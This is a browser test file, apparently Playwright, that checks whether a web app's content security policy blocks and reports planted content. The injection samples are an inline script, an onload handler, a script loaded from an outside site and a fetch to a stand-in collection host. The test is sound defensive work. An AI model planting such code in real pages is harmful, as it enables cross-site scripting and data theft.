// The page's content security policy at work: what an attacker's markup or text could plant is
// blocked and reported, while the app itself (every other browser test) runs without a report.
import { expect } from '@playwright/test';
import { test } from '../policy_guard';
import { finishGuide, openApp } from './app_helpers';

const planted: [string, string, string][] = [
  [
    'an inline script',
    `const s = document.createElement('script'); s.textContent = 'window.planted = 1'; document.body.append(s);`,
    'script-src-elem',
  ],
  [
    'an inline event handler',
    `document.body.insertAdjacentHTML('beforeend', '<img src="/assets/icons/app_icon.svg" onload="window.planted = 1">');`,
    'script-src-attr',
  ],
  [
    'a script from another site',
    `const s = document.createElement('script'); s.src = 'https://scripts.example/x.js'; document.body.append(s);`,
    'script-src-elem',
  ],
  ['a request to another site', `fetch('https://collect.example/?d=1').catch(() => {});`, 'connect-src'],
];

test.describe('the content security policy', () => {
  for (const [what, code, directive] of planted) {
    test(`blocks ${what} planted in the page`, async ({ page, policyViolations }) => {
      await openApp(page);
      await finishGuide(page);
      // Run from outside the page's own scripts, as text or markup that got into the page would be.
      await page.evaluate(code);
      await expect.poll(() => policyViolations.length).toBeGreaterThan(0);
      expect(await page.evaluate(() => (window as { planted?: number }).planted)).toBeUndefined();
      expect(policyViolations.some((v) => v.includes(directive))).toBe(true);
      policyViolations.length = 0;
    });
  }
});
